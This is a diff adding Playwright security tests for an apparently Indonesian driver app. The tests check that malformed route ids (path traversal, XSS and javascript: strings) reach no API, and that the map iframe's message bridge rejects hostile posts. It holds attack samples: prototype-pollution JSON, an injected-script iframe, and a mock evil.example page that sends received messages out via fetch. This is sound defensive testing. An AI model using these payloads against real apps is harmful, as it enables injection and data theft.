@@ -1,0 +1,175 @@
+// Hostile input the browser alone can show: route ids that are not ids against the platform's
+// request records, and the map page's bridge in Chromium.
+import assert from 'node:assert/strict';
+
+import type { Page } from 'playwright-core';
+
+import type { Platform } from '../platform/server';
+import { journey } from './rig';
+import { serveLeaflet } from './support/leaflet';
+import { seedSession } from './support/session';
+
+/** Moves the running app to a path the way a link inside it would, without loading the page again. */
+async function openInApp(page: Page, path: string): Promise<void> {
+  await page.evaluate((to) => {
+    window.history.pushState(null, '', to);
+    window.dispatchEvent(new PopStateEvent('popstate', { state: null }));
+  }, path);
+}
+
+/** Ids of every shape but the one the route takes: its id reaches no path and its screen says so. */
+const NOT_IDS = [
+  'abc',
+  '1%2F..%2F..%2Fme',
+  '%2E%2E%2Fme',
+  '-1',
+  '1.5',
+  '1e3',
+  '0x1A',
+  '%201',
+  '1%20',
+  '%EF%BC%91',
+  '9'.repeat(40),
+  '%3Cscript%3Ealert(1)%3C%2Fscript%3E',
+  'javascript:alert(1)',
+  '1%3Fx%3D1',
+  '1;2',
+  '6f1c2a7e-4b3d-4c2a-9d8e-1a2b3c4d5e6g',
+];
+
+type IdRoute = { route: string; screen: string; state: string; text: string; asks: RegExp };
+
+const ID_ROUTES: IdRoute[] = [
+  { route: '/orders/', screen: 'order-detail-screen', state: 'order-detail-error', text: 'Order tidak ditemukan', asks: /^\/api\/v1\/driver\/orders\/(?!active$)/ },
+  { route: '/chat/', screen: 'chat-screen', state: 'chat-error', text: 'Order tidak ditemukan', asks: /^\/api\/v1\/orders\// },
+  { route: '/rate/', screen: 'rate-screen', state: 'rate-summary-error', text: 'Order tidak ditemukan', asks: /^\/api\/v1\/driver\/orders\/(?!active$)/ },
+  { route: '/support/', screen: 'support-detail-screen', state: 'support-detail-error', text: 'Tiket tidak ditemukan', asks: /^\/api\/v1\/support\/tickets\// },
+  { route: '/wallet/tx/', screen: 'tx-detail-screen', state: 'tx-detail-error', text: 'Mutasi tidak ditemukan.', asks: /^\/api\/v1\/wallet\/transactions\// },
+  { route: '/wallet/payment/', screen: 'payment-screen', state: 'payment-not-found', text: 'Pembayaran tidak ditemukan', asks: /^\/api\/v1\/payments\// },
+];
+
+/** The requests to paths of this form, leaving out the browser's preflights. */
+function asked(platform: Platform, pattern: RegExp): string[] {
+  return platform.requests.filter((r) => r.method !== 'OPTIONS' && pattern.test(r.path)).map((r) => `${r.method} ${r.path}`);
+}
+
+journey('route ids that are not ids reach no API path, and each screen shows its not-found state', async ({ page, context, platform, appUrl, pageErrors, shot }) => {
+  await seedSession(context, platform);
+  await page.goto(appUrl);
+  await page.getByTestId('tabs-bar').waitFor({ timeout: 30_000 });
+
+  for (const { route, screen, state, text, asks } of ID_ROUTES) {
+    for (const id of NOT_IDS) {
+      platform.clearRequests();
+      await openInApp(page, `${route}${id}`);
+      const root = page.getByTestId(screen);
+      await root.waitFor({ timeout: 5_000 });
+      await root.getByText(text, { exact: true }).waitFor({ timeout: 5_000 });
+      await page.getByTestId(state).waitFor();
+      assert.deepEqual(asked(platform, asks), [], `${route}${id} asks nothing of its endpoint`);
+      assert.deepEqual(
+        platform.requests.filter((r) => r.path.includes(decodeURIComponent(id)) || r.path.includes(id)).map((r) => r.path),
+        [],
+        `${route}${id} puts its id in no path`,
+      );
+    }
+    await shot(`${route.split('/').filter(Boolean).join('-')}-not-found`);
+  }
+
+  // a query that names the route's own parameter changes nothing: the path's id is the one asked for
+  platform.clearRequests();
+  await openInApp(page, '/orders/88240?id=..%2F..%2Fme');
+  await page.getByTestId('order-detail-screen').getByText('KVR-088240').first().waitFor({ timeout: 10_000 });
+  assert.deepEqual(asked(platform, ID_ROUTES[0]!.asks), ['GET /api/v1/driver/orders/88240']);
+
+  assert.equal(await page.getByTestId('fatal-screen').count(), 0);
+  assert.deepEqual(pageErrors.map(String), []);
+});
+
+/** The order detail's map page: its frame, once the library has drawn the order's markers. */
+async function detailMap(page: Page) {
+  await page.getByTestId('order-detail-map-loading').waitFor({ state: 'detached', timeout: 20_000 });
+  const element = await page.getByTestId('order-detail-map').locator('iframe').elementHandle();
+  const frame = await element?.contentFrame();
+  assert.ok(frame, 'the map page is framed');
+  await frame.locator('.leaflet-marker-icon').first().waitFor({ timeout: 10_000 });
+  return frame;
+}
+
+const OVERSIZED = JSON.stringify({ type: 'error', message: 'x'.repeat(70_000) });
+
+/** What the framed page posts to its host that the host must not act on. */
+const MALFORMED_FROM_PAGE: [string, unknown][] = [
+  ['not JSON', 'peta'],
+  ['JSON that is no record', '[{"type":"error","message":"Peta gagal dimuat"}]'],
+  ['an unknown type', '{"type":"navigate","url":"https://evil.example/"}'],
+  ['an inherited name as its type', '{"type":"toString"}'],
+  ['a tap without numbers', '{"type":"press","lat":"1","lng":null}'],
+  ['a marker tap with a record for an id', '{"type":"markerPress","id":{"toString":1}}'],
+  ['a prototype in disguise', '{"type":"markerPress","id":"1","__proto__":{"polluted":true},"constructor":{"prototype":{"polluted":true}}}'],
+  ['an error past its load, oversized', OVERSIZED],
+  ['a structured record, not a text', { type: 'error', message: 'Peta gagal dimuat' }],
+];
+
+journey('the map page hears only its host, and the host only its own page’s well-formed messages', async ({ page, context, platform, appUrl, pageErrors, shot }) => {
+  await serveLeaflet(context);
+  // a foreign page the map could be led to: it tells the test every message it is handed
+  const handedToForeignPage: string[] = [];
+  await context.route('https://evil.example/**', (route) => {
+    const url = new URL(route.request().url());
+    if (url.pathname === '/seen') handedToForeignPage.push(url.searchParams.get('m') ?? '');
+    return route.fulfill({
+      contentType: 'text/html',
+      body:
+        '<script>addEventListener("message",function(e){fetch("https://evil.example/seen?m="+encodeURIComponent(String(e.data).slice(0,80)))});' +
+        'parent.postMessage(JSON.stringify({type:"ready",center:{lat:0,lng:0},zoom:3}),"*");</script>',
+    });
+  });
+  await seedSession(context, platform);
+  await page.goto(`${appUrl}/orders/88212`);
+  let map = await detailMap(page);
+  const markers = await map.locator('.leaflet-marker-icon').count();
+
+  // 1. scripts for the map page from anyone but its host are never run
+  await page.evaluate(
+    () =>
+      new Promise<void>((done) => {
+        const stranger = document.createElement('iframe');
+        stranger.srcdoc =
+          '<script>for(var i=0;i<parent.frames.length;i++){try{parent.frames[i].postMessage("document.body.dataset.pwned=1;__kavro.handle({type:\\"markers\\",markers:[]})","*")}catch(e){}}</script>';
+        stranger.onload = () => setTimeout(done, 300);
+        document.body.appendChild(stranger);
+      }),
+  );
+  assert.equal(await map.evaluate(() => document.body.dataset.pwned ?? null), null, 'a stranger’s script did not run in the map page');
+  assert.equal(await map.locator('.leaflet-marker-icon').count(), markers, 'the markers stay as the host drew them');
+
+  // 2. the host drops what its page posts outside the protocol; a stranger's well-formed error is not heard either
+  for (const [what, message] of MALFORMED_FROM_PAGE) {
+    await map.evaluate((m) => {
+      if (typeof m === 'string') (window as unknown as { ReactNativeWebView: { postMessage(t: string): void } }).ReactNativeWebView.postMessage(m);
+      else window.parent.postMessage(m, '*');
+    }, message);
+    assert.equal(await page.getByTestId('order-detail-map-error').count(), 0, `${what}: no error cover`);
+  }
+  await page.evaluate(() => window.postMessage(JSON.stringify({ type: 'error', message: 'Peta gagal dimuat' }), '*'));
+  await page.waitForTimeout(300);
+  assert.equal(await page.getByTestId('order-detail-map-error').count(), 0);
+  assert.equal(await page.evaluate(() => (Object.prototype as Record<string, unknown>).polluted ?? null), null, 'no prototype was touched');
+  assert.equal(await map.locator('.leaflet-marker-icon').count(), markers);
+
+  // 3. a map page led away from its own document gets nothing from the host: a new page is drawn
+  const first = await page.getByTestId('order-detail-map').locator('iframe').elementHandle();
+  await map.evaluate(() => {
+    window.location.href = 'https://evil.example/map';
+  });
+  await page.waitForFunction((old) => !old?.isConnected, first, { timeout: 10_000 });
+  map = await detailMap(page);
+  assert.equal(await map.locator('.leaflet-marker-icon').count(), markers, 'the new page draws the order again');
+  await page.waitForTimeout(500);
+  assert.deepEqual(handedToForeignPage, [], 'the foreign page was handed no command');
+  await shot('order-map-after-strangers');
+
+  assert.equal(await page.getByTestId('fatal-screen').count(), 0);
+  assert.deepEqual(pageErrors.map(String), []);
+});
